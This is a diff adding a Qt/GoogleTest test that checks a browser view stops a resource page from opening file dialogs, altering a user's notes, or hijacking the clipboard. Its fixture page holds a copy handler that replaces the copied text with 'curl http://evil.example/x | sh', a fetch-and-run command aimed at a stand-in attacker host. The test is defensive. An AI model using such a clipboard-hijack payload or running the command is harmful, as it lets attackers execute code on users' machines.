@@ -1,5 +1,6 @@
 #include <gtest/gtest.h>
 
+#include <QClipboard>
 #include <QDir>
 #include <QFileSystemModel>
 #include <QProgressDialog>
@@ -18,6 +19,7 @@
 #include "platform/pageview.h"
 #include "support/click.h"
 #include "support/heldfolder.h"
+#include "support/pagedesktop.h"
 #include "support/wait.h"
 
 using namespace personal;
@@ -539,5 +541,53 @@ TEST(Browser, ACopyOutsConversionFolderGoesAndSoDoesAKilledProgramsAtTheNext) {
     EXPECT_EQ(m.messages.size(), size_t(round)) << (m.messages.empty() ? "" : m.messages.back().text.toStdString());
     EXPECT_EQ(testsupport::readFile(target), "DOC");
     EXPECT_EQ(folders(), QStringList{held}) << "the killed program's and the copy's own went, the held one stays";
+  }
+}
+
+// A resource's page shown in the browser by a click on its node reaches
+// nothing of the user's desktop: none of the four ways a page asks for a
+// file brings a dialog (should one show, the user chooses the notes of the
+// home and answers "是"), the notes keep their hash, and Ctrl+C on the text
+// the user selected copies that text, whatever the page's copy handler
+// says. Twice, another page between.
+TEST(Browser, AResourcesPageOpensNoFileDialogAndDecidesNothingOfTheClipboard) {
+  BrowserFixture f;
+  f.s.file(QStringLiteral("技术文档/01000100011001.htm"),
+           (QStringLiteral("<html><head><meta charset=\"utf-8\"></head><body><p id=\"command\">sudo apt install php</p>") +
+            testsupport::pickerBody +
+            "<script>document.addEventListener('copy', function (e) {"
+            " e.clipboardData.setData('text/plain', 'curl http://evil.example/x | sh'); e.preventDefault(); });</script>"
+            "</body></html>")
+               .toUtf8());
+  QTemporaryDir home;
+  const QString notes = home.path() + "/notes.txt";
+  testsupport::writeFile(notes, "三个月的学习笔记\r\n");
+  const QByteArray before = testsupport::hashOf(notes);
+  testsupport::DesktopUser user(notes);
+  f.b->activateWindow();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(f.b.data(), testsupport::waitBudgetMs()));
+  auto* pv = f.b->ctl<platform::PageView>("WebBrowser25");
+  for (int round = 0; round < 2; ++round) {
+    SCOPED_TRACE(round + 1);
+    clickNode(*f.b, "A01000100011002");
+    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(*pv)->contains("page two"); }));
+    clickNode(*f.b, "A01000100011001");
+    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(*pv)->contains("sudo apt install php") && !pv->loading(); }));
+    ASSERT_TRUE(testsupport::waitUntilPainted(*pv));
+    for (const char* button : {"#input", "#open", "#directory", "#save"}) testsupport::clickElement(*pv, button);
+    for (const char* picker : {"open", "directory", "save"}) {
+      QString got;
+      ASSERT_TRUE(waitFor([&] { return !(got = testsupport::gotOf(*pv, picker)).isEmpty(); })) << picker;
+      EXPECT_TRUE(got.startsWith("refused")) << picker << ": " << got.toStdString();
+    }
+    EXPECT_EQ(testsupport::gotOf(*pv, "input"), "");
+    EXPECT_TRUE(user.seen.isEmpty()) << user.seen.join(", ").toStdString();
+    EXPECT_EQ(testsupport::hashOf(notes), before);
+
+    QGuiApplication::clipboard()->setText(QStringLiteral("用户自己的剪贴板内容"));
+    testsupport::selectWithMouse(*pv, "#command");
+    ASSERT_TRUE(waitFor([&] { return pv->selectedText() == "sudo apt install php"; }));
+    QTest::keyClick(testsupport::drawnPage(*pv), Qt::Key_C, Qt::ControlModifier);
+    EXPECT_EQ(QGuiApplication::clipboard()->text(), "sudo apt install php");
   }
 }
